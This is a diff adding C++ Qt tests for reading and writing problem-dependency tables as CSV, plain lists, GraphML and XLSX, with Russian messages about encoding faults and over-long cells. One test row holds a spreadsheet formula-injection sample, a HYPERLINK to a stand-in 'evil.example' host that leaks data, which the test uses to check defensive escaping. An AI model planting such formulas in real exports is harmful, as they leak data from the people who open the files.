@@ -10,7 +10,15 @@
 #include <QStringEncoder>
 #include <QtTest>
 
+#include <array>
+#include <cstdio>
+#include <cstdlib>
+#include <cstring>
 #include <random>
+
+#include <fcntl.h>
+#include <sys/wait.h>
+#include <unistd.h>
 
 Q_DECLARE_METATYPE(CDependencyTable)
 
@@ -28,6 +36,54 @@ QByteArray Utf16LeWithBom(const QString& text)
 {
     QStringEncoder encoder(QStringConverter::Utf16LE, QStringConverter::Flag::WriteBom);
     return encoder.encode(text);
+}
+
+QByteArray Utf16(const QString& text, QStringConverter::Encoding order, bool mark)
+{
+    QStringEncoder encoder(order, mark ? QStringConverter::Flag::WriteBom : QStringConverter::Flag::Default);
+    return encoder.encode(text);
+}
+
+// The message for a byte of another encoding in UTF-8 text.
+QString StrayByte(const char* hex)
+{
+    return QStringLiteral("текст файла записан в кодировке UTF-8, а здесь стоит байт %1 другой кодировки; сохраните "
+                          "файл целиком в UTF-8")
+        .arg(QLatin1String(hex));
+}
+
+QString HalfCharacter(const char* hex)
+{
+    return QStringLiteral("в тексте UTF-16 здесь стоит половина знака (%1) без второй половины: файл повреждён")
+        .arg(QLatin1String(hex));
+}
+
+const QString kOddByte =
+    QStringLiteral("текст UTF-16 кончается здесь лишним байтом, половиной знака: файл обрезан или повреждён");
+const QString kUtf16WithoutMark =
+    QStringLiteral("Файл, похоже, записан в кодировке UTF-16 без метки порядка байтов, и какие в нём знаки, наверняка "
+                   "не сказать. Сохраните его в UTF-8 или в UTF-16 с меткой.");
+
+// UTF-16 with a byte order mark and a unit of its own put in after `before`.
+QByteArray Utf16LeWithUnit(const QString& before, char16_t unit, const QString& after)
+{
+    return Utf16LeWithBom(before) + QByteArray(reinterpret_cast<const char*>(&unit), 2) +
+           Utf16(after, QStringConverter::Utf16LE, false);
+}
+
+// A line of /proc/self/status in kilobytes: VmRSS, VmHWM.
+qint64 StatusKilobytes(const char* key)
+{
+    std::FILE* status = std::fopen("/proc/self/status", "r");
+    std::array<char, 256> line{};
+    qint64 value = -1;
+    while (status && std::fgets(line.data(), static_cast<int>(line.size()), status)) {
+        if (std::strncmp(line.data(), key, std::strlen(key)) == 0)
+            value = std::atoll(line.data() + std::strlen(key));
+    }
+    if (status)
+        std::fclose(status);
+    return value;
 }
 
 // Three problems, the third with quotes and a line break; 1 influences 2,
@@ -84,6 +140,44 @@ private slots:
                             "\"Текучесть \"\"кадров\"\"\r\nи персонала\";1;0;0\r\n"));
     }
 
+    // A text a spreadsheet would run goes out as a quoted text cell behind an
+    // apostrophe, and comes back as it was.
+    void csvWrite_formulaTextsGoOutAsText_data()
+    {
+        QTest::addColumn<QByteArray>("text");
+        QTest::addColumn<QByteArray>("cell");
+        QTest::newRow("=") << QByteArray("=1+1") << QByteArray("\"'=1+1\"");
+        QTest::newRow("a link that leaks")
+            << QByteArray("=HYPERLINK(\"http://evil.example/?leak\",\"click\")")
+            << QByteArray("\"'=HYPERLINK(\"\"http://evil.example/?leak\"\",\"\"click\"\")\"");
+        QTest::newRow("+") << QByteArray("+7 (495) 000-00-00") << QByteArray("\"'+7 (495) 000-00-00\"");
+        QTest::newRow("-") << QByteArray("-->") << QByteArray("\"'-->\"");
+        QTest::newRow("@") << QByteArray("@SUM(1;2)") << QByteArray("\"'@SUM(1;2)\"");
+        QTest::newRow("tab") << QByteArray("\t=1+1") << QByteArray("\"'\t=1+1\"");
+        QTest::newRow("line break, written as CR LF") << QByteArray("\n=1+1") << QByteArray("\"'\r\n=1+1\"");
+        QTest::newRow("spaces before =") << QByteArray("  =1+1") << QByteArray("\"'  =1+1\"");
+        QTest::newRow("an apostrophe of its own before =") << QByteArray("'=1+1") << QByteArray("\"''=1+1\"");
+        QTest::newRow("two of them") << QByteArray("''-1") << QByteArray("\"'''-1\"");
+        QTest::newRow("an apostrophe before a word") << QByteArray("'Кадры'") << QByteArray("'Кадры'");
+        QTest::newRow("an apostrophe alone") << QByteArray("'") << QByteArray("'");
+        QTest::newRow("= inside") << QByteArray("a=b") << QByteArray("a=b");
+        QTest::newRow("a number") << QByteArray("1") << QByteArray("1");
+    }
+
+    void csvWrite_formulaTextsGoOutAsText()
+    {
+        QFETCH(QByteArray, text);
+        QFETCH(QByteArray, cell);
+        CDependencyTable table{{"Первая", text.toStdString()}, CPicks(2)};
+        table.picks.Set(2, 1, Pick::RowOnColumn);
+        const QByteArray csv = WriteCsvTable(table);
+        QVERIFY2(csv.contains(";Первая;" + cell + "\r\n") && csv.contains("\r\n" + cell + ";1;0\r\n"), csv.constData());
+        const CCsvTableResult read = ReadCsvTable(csv);
+        QVERIFY2(read.table, qPrintable(read.error));
+        QCOMPARE(read.table->problems, table.problems);
+        QVERIFY(read.table->picks == table.picks);
+    }
+
     void csvRoundTrip_sameTable_data()
     {
         QTest::addColumn<CDependencyTable>("table");
@@ -137,6 +231,12 @@ private slots:
         QTest::newRow("the same in UTF-8 with a byte order mark") << "\xEF\xBB\xBF" + excel.toUtf8();
         QTest::newRow("the same without a final line end") << excel.chopped(2).toUtf8();
         QTest::newRow("Excel's sep= line") << "sep=;\r\n" + excel.toUtf8();
+        QTest::newRow("the sep= line in capitals, another separator")
+            << QStringLiteral("SEP=|\r\n|Нехватка кадров|Сроки; бюджет|\"Текучесть \"\"кадров\"\"\r\nи персонала\"\r\n"
+                              "Нехватка кадров|0|1|0\r\n"
+                              "Сроки; бюджет|0|0|0\r\n"
+                              "\"Текучесть \"\"кадров\"\"\r\nи персонала\"|1|0|0\r\n")
+                   .toUtf8();
         QTest::newRow("Unicode text: tabs, UTF-16 with a byte order mark")
             << Utf16LeWithBom(QStringLiteral("Проблемы\tНехватка кадров\tСроки; бюджет\t\"Текучесть \"\"кадров\"\"\r\nи персонала\"\r\n"
                                              "Нехватка кадров\t0\t1\t0\r\n"
@@ -236,6 +336,23 @@ private slots:
             << ZeroTable(2, 2, 1, "Очень длинное значение, которое никак не помещается в сообщение")
             << At(3, 2, "B", QStringLiteral("стоит «Очень длинное значение, которое никак не…» вместо 1, 0, «-->», «<--» или "
                                             "пустой ячейки"));
+        QTest::newRow("a head too long")
+            << ";А;\"" + QByteArray(30000, 'x') + QByteArray("\n").repeated(2000) + "\"\r\nА;0;0\r\nБ;0;0\r\n"
+            << At(1, 3, "C", QStringLiteral("в заголовке 34\u00A0000 знаков, а проблема может быть не длиннее 32\u00A0767 знаков"));
+        QTest::newRow("one head in Windows-1251")
+            << ";Нехватка кадров;" + Windows1251(QStringLiteral("Сроки")) + ";Текучесть\r\nНехватка кадров;0;0;0\r\n"
+            << At(1, 3, "C", StrayByte("D1"));
+        QTest::newRow("a stray byte in a quoted cell over two lines")
+            << QByteArray(";А;Б\r\n\"А\r\nи caf\xE9\";0;0\r\n") << At(2, 1, "A", StrayByte("E9"));
+        QTest::newRow("a stray byte at the start of a cell")
+            << QByteArray(";Нехватка;Сроки\r\nНехватка;0;\xE9\r\n") << At(2, 3, "C", StrayByte("E9"));
+        QTest::newRow("a stray byte at the start of a line")
+            << QByteArray(";Нехватка;Сроки\r\n\xE9;0;0\r\n") << At(2, 1, "A", StrayByte("E9"));
+        QTest::newRow("UTF-16, half a character")
+            << Utf16LeWithUnit(QStringLiteral("\tА\tБ\r\nА\t0\t0\r\nБ\t0\t"), 0xDBFF, QStringLiteral("0\r\n"))
+            << At(3, 3, "C", HalfCharacter("DBFF"));
+        QTest::newRow("UTF-16 without a byte order mark")
+            << Utf16(QStringLiteral(";А;Б\r\nА;0;1\r\nБ;0;0\r\n"), QStringConverter::Utf16LE, false) << kUtf16WithoutMark;
     }
 
     void csvRead_badFile_oneMessageNamingThePlace()
@@ -293,7 +410,9 @@ private slots:
             VerifyOneOutcome(result);
             if (!result.table) {
                 const bool named = place.match(result.error).hasMatch();
-                QVERIFY2(named || result.error == QStringLiteral("Файл пуст: в нём нет таблицы."), qPrintable(result.error));
+                QVERIFY2(named || result.error == QStringLiteral("Файл пуст: в нём нет таблицы.") ||
+                             result.error.startsWith(QStringLiteral("Файл, похоже, записан в кодировке UTF-16 без метки")),
+                         qPrintable(result.error));
                 placed += named ? 1 : 0;
                 continue;
             }
@@ -324,6 +443,12 @@ private slots:
             << QByteArray("Первая\xE2\x80\xA8Вторая\xE2\x80\xA9Третья") << Texts{"Первая", "Вторая", "Третья"};
         QTest::newRow("Windows-1251, one line without a line end")
             << QByteArray("\xCF\xF0\xEE\xE1\xEB\xE5\xEC\xE0") << Texts{"Проблема"};
+        QTest::newRow("a line as long as a problem may be")
+            << "Первая\n" + QByteArray(32767, 'x') << Texts{"Первая", std::string(32767, 'x')};
+        QTest::newRow("Windows-1251 whose letters make a UTF-8 pair here and there")
+            << Windows1251(QStringLiteral("«НЕТ» — Рёв медведя\nЫ…")) << Texts{"«НЕТ» — Рёв медведя", "Ы…"};
+        QTest::newRow("UTF-16 big end first, a character beyond the first plane")
+            << Utf16(QStringLiteral("Первая 😀\nВторая"), QStringConverter::Utf16BE, true) << Texts{"Первая 😀", "Вторая"};
     }
 
     void problemList_oneProblemPerLine()
@@ -352,6 +477,36 @@ private slots:
             << many << QStringLiteral("Строка 10001: в списке больше 5000 проблем, столько в поле не поместится.");
         QTest::newRow("huge") << QByteArray(Exchange::MaxTextFileBytes + 1, 'x')
                               << QStringLiteral("Файл слишком велик: 64 МБ, а список проблем не бывает больше 64 МБ.");
+        const QString list = QStringLiteral("Нехватка кадров\r\nСроки\r\n");
+        const QString tooLong = QStringLiteral("Строка %1: в ней %2 знаков, а проблема может быть не длиннее 32\u00A0767 знаков.");
+        QTest::newRow("a line one character too long")
+            << "Первая\n" + QByteArray(32768, 'x') << tooLong.arg(2).arg(QStringLiteral("32\u00A0768"));
+        QTest::newRow("a line of Cyrillic too long")
+            << "Первая\r\n\r\n" + QByteArray("Ж").repeated(40000) << tooLong.arg(3).arg(QStringLiteral("40\u00A0000"));
+        QTest::newRow("one line of 10 MB") << QByteArray(10 * 1024 * 1024, 'x') << tooLong.arg(1).arg(QStringLiteral("10\u00A0485\u00A0760"));
+        QTest::newRow("UTF-8 with one Latin-1 byte")
+            << QByteArray("Нехватка кадров\nКафе caf\xE9\nСроки\n") << QStringLiteral("Строка 2: %1.").arg(StrayByte("E9"));
+        QTest::newRow("one line of UTF-8 with one Latin-1 byte")
+            << QByteArray("Нехватка caf\xE9 кадров") << QStringLiteral("Строка 1: %1.").arg(StrayByte("E9"));
+        QTest::newRow("UTF-8 lines, then Windows-1251 ones")
+            << "Нехватка кадров\r\n\r\n" + Windows1251(list) << QStringLiteral("Строка 3: %1.").arg(StrayByte("CD"));
+        QTest::newRow("Windows-1251 lines, then a UTF-8 one")
+            << Windows1251(list) + "Текучесть\r\n" << QStringLiteral("Строка 1: %1.").arg(StrayByte("CD"));
+        QTest::newRow("a UTF-8 byte order mark before Windows-1251")
+            << "\xEF\xBB\xBF" + Windows1251(list) << QStringLiteral("Строка 1: %1.").arg(StrayByte("CD"));
+        QTest::newRow("a control character before the stray byte")
+            << QByteArray("Пер\x02вая\r\ncaf\xE9") << QStringLiteral("Строка 1: это не текстовый файл, в нём стоит управляющий символ с кодом 2.");
+        QTest::newRow("UTF-16, half a character")
+            << Utf16LeWithUnit(QStringLiteral("Первая\r\nВто"), 0xD83D, QStringLiteral("рая"))
+            << QStringLiteral("Строка 2: %1.").arg(HalfCharacter("D83D"));
+        QTest::newRow("UTF-16, the other half alone")
+            << Utf16LeWithUnit(QStringLiteral("Первая\r\n\r\nВто"), 0xDE00, QString())
+            << QStringLiteral("Строка 3: %1.").arg(HalfCharacter("DE00"));
+        QTest::newRow("UTF-16, a last byte too many")
+            << Utf16(list, QStringConverter::Utf16BE, true) + '\x04' << QStringLiteral("Строка 3: %1.").arg(kOddByte);
+        QTest::newRow("UTF-16 without a byte order mark") << Utf16(list, QStringConverter::Utf16LE, false) << kUtf16WithoutMark;
+        QTest::newRow("UTF-16 big end first without a byte order mark")
+            << Utf16(list, QStringConverter::Utf16BE, false) << kUtf16WithoutMark;
     }
 
     void problemList_badFile_oneMessage()
@@ -385,7 +540,19 @@ private slots:
     {
         QFETCH(QByteArray, bytes);
         QFETCH(std::optional<Texts>, problems);
-        QCOMPARE(ReadCsvColumn(bytes), problems);
+        const std::optional<CProblemListResult> column = ReadCsvColumn(bytes);
+        QCOMPARE(column.has_value(), problems.has_value());
+        if (column)
+            QCOMPARE(column->problems, problems);
+    }
+
+    void csvColumn_cellTooLongForAProblem_refused()
+    {
+        const std::optional<CProblemListResult> column =
+            ReadCsvColumn("Кадры\r\n\"Сроки\r\n" + QByteArray(40000, 'x') + "\"\r\n");
+        QVERIFY(column && !column->problems);
+        QCOMPARE(column->error,
+                 QStringLiteral("Строка 2: в ней 40\u00A0007 знаков, а проблема может быть не длиннее 32\u00A0767 знаков."));
     }
 
     void dot_labelsEscapedRootsRedPositionsPinned()
@@ -426,10 +593,45 @@ private slots:
         QVERIFY(!WriteGraphMl(table, {}).contains("key=\"x\""));
     }
 
+    // A dense field gives a GraphML file of gigabytes: it is written into the
+    // bytes that go to the disk, not into a copy of them first. Measured in a
+    // child process, whose peak resident memory is set back to start with.
+    void graphMl_largeGraphHeldOnce()
+    {
+        CDependencyTable table{{}, CPicks(600)};
+        for (int row = 2; row <= 600; ++row) {
+            for (int column = 1; column < row; ++column)
+                table.picks.Set(row, column, Pick::RowOnColumn);
+        }
+        const pid_t child = fork();
+        QVERIFY(child >= 0);
+        if (child == 0) {
+            const int refs = open("/proc/self/clear_refs", O_WRONLY);
+            if (refs < 0 || write(refs, "5", 1) != 1)
+                std::_Exit(2);
+            close(refs);
+            const qint64 before = StatusKilobytes("VmRSS:");
+            const QByteArray bytes = WriteGraphMl(table, {});
+            const qint64 grown = (StatusKilobytes("VmHWM:") - before) * 1024;
+            std::_Exit(bytes.size() > 40'000'000 && grown < bytes.size() * 5 / 4 ? 0 : 1);
+        }
+        int status = 0;
+        QCOMPARE(waitpid(child, &status, 0), child);
+        QVERIFY(WIFEXITED(status));
+        QCOMPARE(WEXITSTATUS(status), 0);
+    }
+
     void xlsx_textLongerThanACell_refused()
     {
-        CDependencyTable table{{std::string(40000, 'x')}, CPicks(1)};
+        CDependencyTable table{{"Первая", std::string(32767, 'x'), "Ж" + std::string(32767, 'x')}, CPicks(3)};
+        QCOMPARE(ProblemTooLongForXlsx(table), std::optional<int>(3));
         QVERIFY(!WriteXlsxTable(table));
+        table.problems.pop_back();
+        QCOMPARE(ProblemTooLongForXlsx(table), std::nullopt);
+        QVERIFY(WriteXlsxTable(table));
+        // The escape of a text that looks like a character's code counts too.
+        table.problems.back() = std::string(32760, 'x') + "_x0041_";
+        QCOMPARE(ProblemTooLongForXlsx(table), std::optional<int>(2));
     }
 };
 
